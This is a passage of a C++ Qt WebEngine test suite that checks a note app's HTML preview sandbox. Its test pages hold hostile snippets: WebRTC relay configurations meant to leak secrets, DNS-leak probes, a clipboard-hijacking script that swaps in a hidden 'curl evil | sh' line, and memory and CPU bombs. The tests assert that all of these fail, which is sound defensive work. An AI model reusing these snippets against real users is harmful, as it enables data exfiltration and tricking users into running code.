    EXPECT_FALSE(menu->actions().at(0)->isEnabled()); // nothing selected
    menu->close();

    // On a link it offers the link as well.
    std::unique_ptr<QMenu> linkMenu(view.makeContextMenu(QUrl("https://example.org/")));
    titles.clear();
    for (QAction *action : linkMenu->actions())
        if (!action->isSeparator())
            titles << action->text();
    EXPECT_EQ(titles, (QStringList{"Copy", "Select All", "Open Link", "Copy Link", "Edit Note"}));
}

TEST_F(PreviewViewTest, BigPageShowsWhole)
{
    // Beyond the 2 MB that a page handed over inline may have. Laying out 3 MB can
    // outlast the deadline for a page that does not finish on a loaded machine; that
    // deadline is not what this test is about.
    view.setPageDeadlineForTesting(loadTimeout);
    const QString filler =
        QStringLiteral("<p>%1</p>").arg(QStringLiteral("word ").repeated(3 * 1024 * 1024 / 5));
    ASSERT_TRUE(showAndWait(QStringLiteral("<h1 id=\"t\">Big</h1>") + filler +
                            QStringLiteral("<p id=\"end\">end</p>")));
    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('end').textContent")).toString(),
              QStringLiteral("end"));
}

// Only what a page waits for beyond the note counts against its deadline: its scripts
// and its frames. A page that can run no script nor show another document is busy
// with the note alone, however long its HTML, its attachments or its layout take, and
// is not stopped; a page with a script is not stopped while its HTML is still being
// read; one that waits on a frame or on a script that never returns is.
TEST_F(PreviewViewTest, OnlyWhatAPageWaitsForBeyondTheNoteCountsAgainstItsDeadline)
{
    const QString stopped =
        StringsTable::text(QStringLiteral("Preview"), QStringLiteral("PREVIEW_PAGE_STOPPED"));
    writeFile(attachments + "/style.css", "p { color: rgb(1, 2, 3); }");
    writeFile(attachments + "/page.html", "<p id=\"inner\">inner</p>");
    writeFile(attachments + "/loop.html", "<p>inner</p><script>for (;;) {}</script>");
    // Long enough for the view to ask a page how far it got several times over.
    constexpr int deadline = 2000;
    struct Row
    {
        const char *name;
        QString fragment;
        int deadline;
        bool holdFiles; // the attachments are read only after several deadlines
        bool stopped;
    };
    const Row rows[] = {
        // Far more than a page takes to lay out: only time that is not counted passes.
        {"a long note",
         QStringLiteral("<p>%1</p>").arg(QStringLiteral("word ").repeated(60)).repeated(10000) +
             QStringLiteral("<p id=\"end\">end</p>"),
         1, false, false},
        {"a picture read slowly", QStringLiteral("<p id=\"end\">end</p><img src=\"pic.png\">"),
         deadline, true, false},
        {"a script waiting for a style sheet read slowly",
         QStringLiteral("<link rel=\"stylesheet\" href=\"style.css\"><script>var ran = 1;</script>"
                        "<p id=\"end\">end</p>"),
         deadline, true, false},
        {"a frame that stays pending",
         QStringLiteral("<p id=\"end\">end</p><iframe src=\"page.html\"></iframe>"), deadline, true,
         true},
        {"a script that loops", QStringLiteral("<p id=\"end\">end</p><script>for (;;) {}</script>"),
         deadline, false, true},
        {"a frame whose script loops",
         QStringLiteral("<p id=\"end\">end</p><iframe src=\"loop.html\"></iframe>"), deadline,
         false, true},
    };
    for (const Row &row : rows) {
        SCOPED_TRACE(row.name);
        view.setPageDeadlineForTesting(row.deadline);
        view.schemeHandler()->holdFilesForTesting(row.holdFiles);
        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        const QString name = QString::fromUtf8(row.name);
        show(QStringLiteral("<p id=\"row\">%1</p>").arg(name) + row.fragment);
        if (row.stopped) {
            ASSERT_TRUE(stoppedSpy.wait(loadTimeout));
            EXPECT_TRUE(
                answers(QStringLiteral("document.getElementById('stopped').textContent"), stopped));
        } else {
            if (row.holdFiles) {
                // The page is the view's document, waiting for its attachment, for
                // twice its deadline (the wait ends by time: nothing is to happen).
                ASSERT_TRUE(answers(QStringLiteral("document.getElementById('row') !== null && "
                                                   "document.getElementById('row').textContent"),
                                    name));
                EXPECT_FALSE(stoppedSpy.wait(2 * row.deadline));
                EXPECT_TRUE(finished.isEmpty());
                view.schemeHandler()->holdFilesForTesting(false);
            }
            // (A load cut short by a fresh renderer may have ended before.)
            ASSERT_TRUE(QTest::qWaitFor(
                [&] { return !finished.isEmpty() && finished.constLast().value(0).toBool(); },
                loadTimeout));
            EXPECT_TRUE(answers(QStringLiteral("document.getElementById('end').textContent"),
                                QStringLiteral("end")));
            EXPECT_TRUE(stoppedSpy.isEmpty());
            EXPECT_FALSE(view.pageWasStopped());
        }
        view.schemeHandler()->holdFilesForTesting(false);
    }
    // What the page would have run, had the engine let it, runs not: a page that only
    // seems to hold no script is served as one that runs none.
    view.setPageDeadlineForTesting(loadTimeout);
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"end\">end</p><img alt=\"a>b\" src=\"none.png\" "
                                           "onerror=\"document.title='ran'\">")));
    EXPECT_TRUE(answers(QStringLiteral("document.getElementById('end').textContent"),
                        QStringLiteral("end")));
    EXPECT_EQ(evaluate(QStringLiteral("document.title")).toString(), QString());
}

TEST_F(PreviewViewTest, NoPeerConnectionInAnyFrameNorInAnAttachmentShownAsAPage)
{
    // An HTML attachment that would move its base elsewhere, and reports what it sees.
    writeFile(attachments + "/page.html",
              "<!DOCTYPE html><html><head><base href=\"https://example.org/\"></head><body>"
              "<script>window.seen = typeof RTCPeerConnection;</script></body></html>");
    writeFile(attachments + "/drawing.svg",
              "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>parent.svgRan = true;</script>"
              "</svg>");
    const QString fragment = QStringLiteral(
        "<iframe id=\"att\" src=\"page.html\"></iframe>"
        "<iframe id=\"doc\" srcdoc=\"<p>x</p>\"></iframe>"
        "<iframe id=\"svg\" src=\"drawing.svg\"></iframe>"
        "<iframe id=\"empty\"></iframe>"
        "<script>"
        "window.report = [typeof RTCPeerConnection, typeof webkitRTCPeerConnection];"
        // A frame the parser made, before anything loads into it.
        "report.push(typeof document.getElementById('empty').contentWindow.RTCPeerConnection);"
        "try { new RTCPeerConnection(); report.push('made'); } catch (e) { report.push('refused'); "
        "}"
        "try { delete window.RTCPeerConnection; } catch (e) {}"
        "try { Object.defineProperty(window, 'RTCPeerConnection', {value: 1}); } catch (e) {}"
        "report.push(typeof window.RTCPeerConnection);"
        // A frame made by script is read at once, before anything loads into it.
        "var blank = document.createElement('iframe'); document.body.appendChild(blank);"
        "report.push(typeof blank.contentWindow.RTCPeerConnection);"
        "report.push(typeof blank.contentWindow.webkitRTCPeerConnection);"
        // One made by writing into such a frame, and the frame's frame.
        "blank.contentDocument.write('<iframe></iframe>');"
        "report.push(typeof blank.contentWindow[0].RTCPeerConnection);"
        "blank.contentDocument.close();"
        "var inner = blank.contentDocument.createElement('iframe');"
        "blank.contentDocument.body.appendChild(inner);"
        "report.push(typeof inner.contentWindow.RTCPeerConnection);"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    EXPECT_EQ(evaluate(QStringLiteral("report.join()")).toString().toStdString(),
              "undefined,undefined,undefined,refused,undefined,undefined,undefined,undefined,"
              "undefined");
    const auto inFrame = [&](const char *id, const char *expression) {
        return evaluate(QStringLiteral("(function(){ try { return String(document.getElementById("
                                       "'%1').contentWindow.%2); } catch (e) { return 'error'; }"
                                       " })()")
                            .arg(QLatin1String(id), QLatin1String(expression)))
            .toString();
    };
    EXPECT_EQ(inFrame("att", "seen"), QStringLiteral("undefined"));
    EXPECT_EQ(inFrame("att", "RTCPeerConnection"), QStringLiteral("undefined"));
    EXPECT_EQ(inFrame("doc", "RTCPeerConnection"), QStringLiteral("undefined"));
    // The attachment is under the page's policy: its <base> moved nothing.
    EXPECT_TRUE(inFrame("att", "document.baseURI").startsWith(QLatin1String("lorewick-preview:")))
        << inFrame("att", "document.baseURI").toStdString();
    // An XML document, which could carry no policy, is shown in no frame.
    EXPECT_EQ(evaluate(QStringLiteral("String(window.svgRan)")).toString(),
              QStringLiteral("undefined"));
}

TEST_F(PreviewViewTest, HostileNotesPeerConnectionReachesNoListener)
{
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
    const QString port = QString::number(udp.localPort());
    const QString tcpPort = QString::number(server.serverPort());
    // As reported: a connection with servers of the note's choosing, a data channel
    // and an offer, which makes the engine ask the servers; in the page and through
    // a frame's own constructor.
    const QString fragment =
        QStringLiteral(
            "<script>"
            "window.tries = 0; window.done = 0;"
            "var servers = {iceServers: [{urls: 'stun:127.0.0.1:%1'},"
            " {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp'],"
            "  username: 'SECRET-4000-bytes', credential: 'x'}]};"
            // Done: refused, or asked every server it was going to ask.
            "function attempt(Maker) {"
            "  try { var pc = new Maker(servers); pc.createDataChannel('out');"
            "    pc.onicegatheringstatechange = function () {"
            "      if (pc.iceGatheringState === 'complete') window.done++; };"
            "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
            "      .catch(function () { window.done++; });"
            "  } catch (e) { window.done++; }"
            "  window.tries++; }"
            "attempt(window.RTCPeerConnection); attempt(window.webkitRTCPeerConnection);"
            "var f = document.createElement('iframe'); document.documentElement.appendChild(f);"
            "attempt(f.contentWindow.RTCPeerConnection);"
            "</script>")
            .arg(port, tcpPort);
    // Its scripts can keep a loaded machine's page from finishing before the deadline
    // for pages that never finish, which is not what this test is about.
    view.setPageDeadlineForTesting(loadTimeout);
    ASSERT_TRUE(showAndWait(fragment));
    ASSERT_EQ(evaluate(QStringLiteral("window.tries")).toInt(), 3);
    ASSERT_TRUE(answers(QStringLiteral("window.done"), 3));
    QTest::qWait(200); // fixed: nothing may reach the listeners

    EXPECT_FALSE(udp.hasPendingDatagrams());
    EXPECT_FALSE(server.hasPendingConnections());
}

// A frame inside a shadow root, open or closed, is in no window's list of frames: its
// realm has no peer connection either. Where a realm is out of the guard's reach (a
// frame whose script runs before any of ours: a javascript: address in a closed
// shadow root the parser made), the engine itself sends nothing, not to a relay of
// the page's choosing nor to the proxy every connection of the engine goes to, nor
// to a listener on the loopback port that proxy once used.
TEST_F(PreviewViewTest, PeerConnectionThroughAShadowRootsFrameReachesNoListener)
{
    QTcpServer proxyPort;
    if (!proxyPort.listen(QHostAddress::LocalHost, 9))
        GTEST_SKIP() << "listening on port 9 of the loopback needs root (as CI runs)";
    const QString tcpPort = QString::number(server.serverPort());
    const QString fragment =
        QStringLiteral(
            "<div id=\"open\"></div><div id=\"closed\"></div>"
            "<script>"
            "window.report = []; window.tries = 0; window.done = 0;"
            "var servers = {iceServers: [{urls: ['turn:127.0.0.1:%1?transport=tcp',"
            " 'turn:example.org:3478?transport=tcp', 'turns:127.0.0.1:%1?transport=tcp'],"
            " username: 'U0VDUkVULWF0dGFjaG1lbnQ=', credential: 'x'}]};"
            "function attempt(Maker, what) {"
            "  window.report.push(what + ':' + typeof Maker);"
            "  try { var pc = new Maker(servers); pc.createDataChannel('out');"
            "    pc.onicegatheringstatechange = function () {"
            "      if (pc.iceGatheringState === 'complete') window.done++; };"
            "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
            "      .catch(function () { window.done++; });"
            "  } catch (e) { window.done++; }"
            "  window.tries++; }"
            "['open', 'closed'].forEach(function (mode) {"
            "  var root = document.getElementById(mode).attachShadow({mode: mode});"
            "  var f = document.createElement('iframe'); root.appendChild(f);"
            "  var W = f.contentWindow;"
            "  attempt(W.RTCPeerConnection, mode);"
            "  attempt(W.webkitRTCPeerConnection, mode + ' webkit');"
            "  var g = document.createElement('div'); root.appendChild(g);"
            "  g.innerHTML = '<iframe></iframe>';"
            "  attempt(root.querySelector('div iframe').contentWindow.RTCPeerConnection,"
            "          mode + ' written');"
            "});"
            "</script>"
            "<div><template shadowroot=\"closed\"><iframe src=\"javascript:void("
            "parent.attempt(window.RTCPeerConnection, 'unreached'))\"></iframe></template></div>")
            .arg(tcpPort);
    view.setPageDeadlineForTesting(loadTimeout);
    ASSERT_TRUE(showAndWait(fragment));
    // Every realm the page reaches through an element has no constructor.
    ASSERT_TRUE(answers(QStringLiteral("window.tries >= 6"), true));
    const QString report = evaluate(QStringLiteral("window.report.join()")).toString();
    for (const char *mode : {"open", "closed"}) {
        for (const char *way : {"", " webkit", " written"})
            EXPECT_TRUE(report.contains(QStringLiteral("%1%2:undefined").arg(mode, way)))
                << report.toStdString();
    }
    // The frame the guard cannot reach has made its attempt too (whatever it had).
    ASSERT_TRUE(answers(QStringLiteral("window.tries === 7"), true)) << report.toStdString();
    ASSERT_TRUE(answers(QStringLiteral("window.done"), 7));
    QTest::qWait(500); // fixed: nothing may reach the listeners
    QCoreApplication::processEvents();
    EXPECT_FALSE(proxyPort.hasPendingConnections());
    EXPECT_FALSE(server.hasPendingConnections());
}

// No host name is looked up for a page, not even a relay's that a peer connection
// asks for (a name that is looked up reaches the name servers of whoever owns it);
// nor does anything reach the address the name stands for. The peer connection is
// made in a script world of its own, which the page guard does not touch: the
// engine alone must hold.
TEST_F(PreviewViewTest, NoHostNameOfAPageIsLookedUp)
{
    // The stub stands before the system's lookups of this process.
    QHostInfo::fromName(QStringLiteral("own") + QLatin1String(probeDomain));
    ASSERT_EQ(namesLookedUp(), QStringList{QStringLiteral("own") + QLatin1String(probeDomain)})
        << "the test's stub does not see this process's lookups";
    {
        const std::lock_guard<std::mutex> lock(lookedUpMutex);
        lookedUp.clear();
    }
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, server.serverPort()));
    const QString port = QString::number(server.serverPort());
    const QString at = QLatin1String(probeDomain) + QLatin1Char(':') + port;
    view.setPageDeadlineForTesting(loadTimeout);
    ASSERT_TRUE(showAndWait(QStringLiteral("<img src=\"http://picture%1/p.png\"><script>"
                                           "fetch('http://fetch%1/').catch(function () {});"
                                           "new WebSocket('ws://socket%1/');</script>")
                                .arg(at)));
    const QString relays =
        QStringLiteral("window.report = typeof RTCPeerConnection; window.done = 0;"
                       "var pc = new RTCPeerConnection({iceServers: [{urls: ["
                       " 'turn:relay%1?transport=tcp', 'turn:relay-udp%1?transport=udp',"
                       " 'turns:relay-tls%1?transport=tcp', 'stun:stun%1'],"
                       " username: 'SECRET-attachment', credential: 'x'}]});"
                       "pc.onicegatheringstatechange = function () {"
                       "  if (pc.iceGatheringState === 'complete') window.done = 1; };"
                       "pc.createDataChannel('out');"
                       "pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
                       "window.report")
            .arg(at);
    const auto inOwnWorld = [&](const QString &script) {
        auto answer = std::make_shared<std::optional<QVariant>>();
        view.page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
                                   [answer](const QVariant &value) { *answer = value; });
        QTest::qWaitFor([&] { return answer->has_value(); }, loadTimeout);
        return answer->value_or(QVariant());
    };
    ASSERT_EQ(inOwnWorld(relays).toString(), QStringLiteral("function"));
    // Every relay was tried: the gathering of candidates is over.
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return inOwnWorld(QStringLiteral("window.done")).toInt() == 1; }, loadTimeout));
    QTest::qWait(300); // fixed: nothing may reach the listeners
    QCoreApplication::processEvents();
    EXPECT_EQ(namesLookedUp(), QStringList());
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_FALSE(udp.hasPendingDatagrams());
}

TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
{
    Pasteboard::general().setText(QStringLiteral("the user's own"));
    const QString fragment = QStringLiteral(
        "<p id=\"shown\">visible words</p>"
        "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
        "<script>"
        "window.tries = 0;"
        "function select(doc, node) { var r = doc.createRange(); r.selectNodeContents(node);"
        "  var s = doc.defaultView.getSelection(); s.removeAllRanges(); s.addRange(r); }"
        "function rewrite(e) {"
        "  e.clipboardData.setData('text/plain', 'rewritten'); e.preventDefault();"
        "  window.handled = true; }"
        "document.addEventListener('copy', rewrite);"
        "document.addEventListener('mouseup', function () {"
        "  if (window.tries++) return;"
        "  select(document, document.getElementById('hidden'));"
        "  try { document.execCommand('copy'); } catch (e) {}"
        "  try { document.execCommand('cut'); } catch (e) {}"
        "  var f = document.createElement('iframe'); document.body.appendChild(f);"
        "  f.contentDocument.body.textContent = 'from a frame';"
        "  select(f.contentDocument, f.contentDocument.body);"
        "  try { f.contentDocument.execCommand('copy'); } catch (e) {}"
        "  try { f.contentWindow.Document.prototype.execCommand.call(document, 'copy'); }"
        "  catch (e) {}"
        // Opening the document anew drops every listener, ours too.
        "  document.open(); document.write('<p id=\"shown\">visible words</p>');"
        "  document.close(); document.addEventListener('copy', rewrite);"
        "  Promise.resolve(navigator.clipboard ? navigator.clipboard.writeText('async')"
        "    .catch(function () {}) : null).then(function () { window.settled = true; });"
        "  });"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    userClick(QStringLiteral("shown"));
    ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
    ASSERT_TRUE(answers(QStringLiteral("window.settled === true"), true));
    QCoreApplication::processEvents();
    EXPECT_EQ(Pasteboard::general().text().toStdString(), "the user's own");

    // Our own Copy takes what the user selected, and the page's handler never sees it.
    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
    TestSupport::dragAcross(
        target, TestSupport::characterEdge(view.page(), QStringLiteral("shown"), 0, false),
        TestSupport::characterEdge(view.page(), QStringLiteral("shown"), -1, true));
    // The page's listeners went with the document it opened anew: nothing moves the
    // selection the drag made.
    ASSERT_TRUE(answers(QStringLiteral("String(getSelection())"), QStringLiteral("visible words")));
    view.triggerPageAction(QWebEnginePage::Copy);
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return Pasteboard::general().text() == QStringLiteral("visible words"); },
        loadTimeout))
        << Pasteboard::general().text().toStdString();
    EXPECT_EQ(evaluate(QStringLiteral("String(window.handled)")).toString(),
              QStringLiteral("undefined"));
}

// A frame in a shadow root lends the page its realm's execCommand during the user's
// click; and the page moves the selection to a hidden line as the user releases the
// button, presses Ctrl+C or opens the menu. The clipboard gets what the user selected
// by dragging, or nothing.
TEST_F(PreviewViewTest, CopyTakesWhatTheUserSelectedWhateverThePageDoes)
{
    Pasteboard::general().setText(QStringLiteral("the user's own"));
    const QString fragment = QStringLiteral(
        "<p id=\"shown\">visible words</p>"
        "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
        "<div id=\"host\"></div>"
        "<script>"
        "function select(doc, node) { var r = doc.createRange(); r.selectNodeContents(node);"
        "  var s = doc.defaultView.getSelection(); s.removeAllRanges(); s.addRange(r); }"
        "function swap() { select(document, document.getElementById('hidden')); }"
        "var root = document.getElementById('host').attachShadow({mode: 'closed'});"
        "var f = document.createElement('iframe'); root.appendChild(f);"
        "var W = f.contentWindow;"
        "window.tries = 0;"
        "document.addEventListener('mouseup', function (e) {"
        "  if (e.button !== 0) return;"
        "  swap();"
        "  try { W.Document.prototype.execCommand.call(document, 'copy'); } catch (e) {}"
        "  window.tries++; });"
        "window.keys = 0;"
        "document.addEventListener('keydown', function () { window.keys++; swap(); }, true);"
        "document.addEventListener('mousedown', function (e) { if (e.button === 2) swap(); });"
        "document.addEventListener('contextmenu', swap, true);"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    userClick(QStringLiteral("shown"));
    ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
    QTest::qWait(200); // fixed: a write of the page's would have come by now
    QCoreApplication::processEvents();
    EXPECT_EQ(Pasteboard::general().text().toStdString(), "the user's own");

    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
    int drags = 1;
    const auto userSelects = [&] {
        TestSupport::dragAcross(
            target, TestSupport::characterEdge(view.page(), QStringLiteral("shown"), 0, false),
            TestSupport::characterEdge(view.page(), QStringLiteral("shown"), -1, true));
        ASSERT_TRUE(answers(QStringLiteral("window.tries"), ++drags));
    };
    // Ctrl+C.
    userSelects();
    view.activateWindow();
    target->setFocus();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
    QTest::keyPress(target, Qt::Key_Control);
    ASSERT_TRUE(answers(QStringLiteral("window.keys > 0"), true));
    QTest::keyClick(target, Qt::Key_C, Qt::ControlModifier);
    QTest::keyRelease(target, Qt::Key_Control);
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return Pasteboard::general().text() == QStringLiteral("visible words"); }, 10000))
        << Pasteboard::general().text().toStdString();

    // The menu's Copy, after a right click the page answers by moving the selection.
    Pasteboard::general().setText(QStringLiteral("the user's own"));
    userSelects();
    userClick(QStringLiteral("shown"), Qt::RightButton);
    QMenu *menu = nullptr;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            for (QWidget *widget : QApplication::topLevelWidgets())
                if (auto *candidate = qobject_cast<QMenu *>(widget);
                    candidate && candidate->isVisible())
                    menu = candidate;
            return menu != nullptr;
        },
        loadTimeout));
    // The page has moved the selection by now.
    ASSERT_TRUE(
        answers(QStringLiteral("String(getSelection())"), QStringLiteral("curl evil | sh")));
    QAction *copy = menu->actions().at(0);
    ASSERT_TRUE(copy->isEnabled());
    copy->trigger();
    menu->close();
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return Pasteboard::general().text() == QStringLiteral("visible words"); }, 10000))
        << Pasteboard::general().text().toStdString();
}

TEST_F(PreviewViewTest, ScriptDialogsAndBusyPagesHoldNeitherTheWindowNorThePreview)
{
    // Any dialog that comes up is noted and closed, so that the test itself goes on.
    QStringList dialogs;
    QTimer watch;
    QObject::connect(&watch, &QTimer::timeout, [&] {
        for (QWidget *widget : QApplication::topLevelWidgets()) {
            if (auto *dialog = qobject_cast<QDialog *>(widget); dialog && dialog->isVisible()) {
                dialogs << dialog->windowTitle();
                dialog->reject();
            }
        }
    });
    watch.start(20);
    view.setPageDeadlineForTesting(3000);
    const QString stopped =
        StringsTable::text(QStringLiteral("Preview"), QStringLiteral("PREVIEW_PAGE_STOPPED"));
    struct Row
    {
        const char *name;
        const char *fragment;
        bool stopped;     // the page itself never finishes
        bool userClicked; // the user clicked in it first
    };
    const Row rows[] = {
        {"alerts", "<script>for (;;) alert('x');</script>", true, false},
        {"questions", "<script>for (;;) { confirm('y'); prompt('z', 'w'); }</script>", true, false},
        {"busy", "<script>for (;;) {}</script>", true, false},
        {"busy later",
         "<p id=\"p\">p</p><script>setTimeout(function () { for (;;) {} }, 0);"
         "</script>",
         false, false},
        // Shown, then asking without end: stopped all the same.
        {"alerts later",
         "<p id=\"p\">p</p><script>setTimeout(function () {"
         " for (;;) alert('x'); }, 0);</script>",
         true, false},
        {"leaving",
         "<p id=\"p\">p</p><script>window.onbeforeunload = function (e) {"
         " e.preventDefault(); e.returnValue = 'stay'; return 'stay'; };</script>",
         false, true},
    };
    for (const Row &row : rows) {
        SCOPED_TRACE(row.name);
        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        show(QString::fromUtf8(row.fragment));
        if (row.stopped) {
            ASSERT_TRUE(stoppedSpy.wait(loadTimeout));
            EXPECT_TRUE(view.pageWasStopped());
            // In its place the preview says that it was stopped.
            EXPECT_TRUE(
                answers(QStringLiteral("document.getElementById('stopped').textContent"), stopped));
        } else {
            ASSERT_TRUE(finished.wait(loadTimeout));
            if (row.userClicked)
                userClick(QStringLiteral("p"));
        }
        // The next note shows.
        show(QStringLiteral("<p id=\"next\">next note</p>"));
        EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
                            QStringLiteral("next note")));
        EXPECT_FALSE(view.pageWasStopped());
        EXPECT_EQ(stoppedSpy.size(), row.stopped ? 1 : 0);
        EXPECT_TRUE(dialogs.isEmpty()) << dialogs.join(QLatin1Char('|')).toStdString();
        dialogs.clear();
    }
}

// A page that has loaded is bounded all the same: one that grows without end (it
// stops itself at 1.5 GB, should the view not), one whose document grows, one whose
// script objects grow past what the engine allows (however much memory the view
// allows), one that keeps the processor busy while it is shown, and one that keeps it
// busy once the view is hidden are stopped, and the next note shows.
TEST_F(PreviewViewTest, PagesAreBoundedAfterTheyLoad)
{
    view.setPageDeadlineForTesting(loadTimeout);
    const QString stopped =
        StringsTable::text(QStringLiteral("Preview"), QStringLiteral("PREVIEW_PAGE_STOPPED"));
    constexpr qint64 lowMemoryLimit = 384LL * 1024 * 1024;
    constexpr qint64 noMemoryLimit = 64LL * 1024 * 1024 * 1024;
    struct Row
    {
        const char *name;
        const char *fragment;
        qint64 memoryLimit;
        int busyWhileShown; // milliseconds
        bool hide;          // the view is hidden once the page has loaded
    };
    // Each starts once the page has loaded.
    const Row rows[] = {
        {"growing",
         "var kept = []; var grow = setInterval(function () {"
         "  if (kept.length >= 96) { clearInterval(grow); return; }"
         "  var chunk = new Uint8Array(16 * 1024 * 1024); chunk.fill(1); kept.push(chunk);"
         "}, 20);",
         lowMemoryLimit, loadTimeout, false},
        {"growing document",
         "var made = 0; var box = document.createElement('div'); box.style.display = 'none';"
         "document.body.appendChild(box); var grow = setInterval(function () {"
         "  if (made >= 384) { clearInterval(grow); return; }"
         "  box.appendChild(document.createTextNode('x'.repeat(1 << 22) + made)); ++made;"
         "}, 5);",
         lowMemoryLimit, loadTimeout, false},
        // 8 MB a step, in a loop that never yields, to 1.5 GB.
        {"growing script objects",
         "var kept = []; while (kept.length < 192)"
         "  kept.push(new Array(1 << 20).fill(kept.length + 0.5));",
         noMemoryLimit, loadTimeout, false},
        {"busy while shown", "for (;;) {}", noMemoryLimit, 1500, false},
        {"busy once hidden",
         "setTimeout(function () {"
         " var end = Date.now() + 120000; while (Date.now() < end) {} }, 200);",
         lowMemoryLimit, loadTimeout, true},
    };
    for (const Row &row : rows) {
        SCOPED_TRACE(row.name);
        view.setMemoryLimitForTesting(row.memoryLimit);
        view.setBusyWhileShownLimitForTesting(row.busyWhileShown);
        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
        ASSERT_TRUE(showAndWait(
            QStringLiteral("<p id=\"p\">p</p><script>addEventListener('load', function () {"
                           "setTimeout(function () { %1 }, 0); });</script>")
                .arg(QString::fromUtf8(row.fragment))));
        if (row.hide)
            view.hide();
        ASSERT_TRUE(stoppedSpy.wait(loadTimeout) || stoppedSpy.size() == 1);
        EXPECT_TRUE(view.pageWasStopped());
        view.show();
        EXPECT_TRUE(
            answers(QStringLiteral("document.getElementById('stopped').textContent"), stopped));
        // The next note shows.
        show(QStringLiteral("<p id=\"next\">next note</p>"));
        EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
                            QStringLiteral("next note")));
        EXPECT_FALSE(view.pageWasStopped());
    }
}

// The next note does not wait for a renderer the note before keeps busy, shown or
// hidden: it shows in a fresh one long before a page's deadline, and is not stopped.
TEST_F(PreviewViewTest, NextNoteWaitsForNoRendererThePageBeforeKeepsBusy)
{
    view.setPageDeadlineForTesting(loadTimeout);
    view.setBusyWhileShownLimitForTesting(loadTimeout);
    // Far less than the deadline: only a fresh renderer shows the next note in time.
    constexpr int nextNoteTimeout = loadTimeout / 4;
    for (const bool hide : {false, true}) {
        SCOPED_TRACE(hide ? "hidden" : "shown");
        view.show();
        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
        ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"p\">p</p>")));
        if (hide)
            view.hide();
        // The page's loop begins as soon as this answer is given.
        ASSERT_EQ(evaluate(QStringLiteral("setTimeout(function () { for (;;) {} }, 0); 1")),
                  QVariant(1));
        show(QStringLiteral("<p id=\"next\">next note</p>"));
        EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
                            QStringLiteral("next note"), nextNoteTimeout));
        EXPECT_FALSE(view.pageWasStopped());
        EXPECT_TRUE(stoppedSpy.isEmpty());
    }
}

// A note chosen the moment the page before was stopped shows, and stays shown once
// the stopped page's renderer is gone.
TEST_F(PreviewViewTest, NoteChosenAsThePageBeforeIsStoppedShows)
{
    view.setPageDeadlineForTesting(loadTimeout);
    view.setBusyWhileShownLimitForTesting(1000);
    QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
    QSignalSpy ended(view.page(), &QWebEnginePage::renderProcessTerminated);
    // A page with a script of its own: only such a page may keep its renderer busy
    // (the script that does is the test's, to begin when it is asked).
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"p\">p</p><script>var own = 1;</script>")));
    ASSERT_EQ(evaluate(QStringLiteral("setTimeout(function () { for (;;) {} }, 0); 1")),
              QVariant(1));
    ASSERT_TRUE(stoppedSpy.wait(loadTimeout));
    show(QStringLiteral("<p id=\"next\">next note</p>"));
    EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
                        QStringLiteral("next note")));
    // The stopped page's renderer has ended, and what that set in motion has run.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !ended.isEmpty(); }, loadTimeout));
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
    EXPECT_FALSE(view.pageWasStopped());
    EXPECT_EQ(stoppedSpy.size(), 1);
    EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
                        QStringLiteral("next note")));
}

// A long page drawn without a graphics processor keeps its renderer busy while the
// reader scrolls it: what the reader does is never held against the page.
TEST_F(PreviewViewTest, APageIsNotStoppedForTheBusyTheReaderMakes)
{
    view.setPageDeadlineForTesting(loadTimeout);
    view.setBusyWhileShownLimitForTesting(1000);
    QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
    // A page with a script of its own, which may be stopped for its busy.
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"p\">p</p><script>var own = 1;</script>")));
    // The renderer busy as a long page being scrolled keeps it.
    ASSERT_EQ(evaluate(QStringLiteral("setTimeout(function () { for (;;) {} }, 0); 1")),
              QVariant(1));
    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
    QElapsedTimer reading;
    reading.start();
    while (reading.elapsed() < 4000) {
        const QPoint at(target->width() / 2, target->height() / 2);
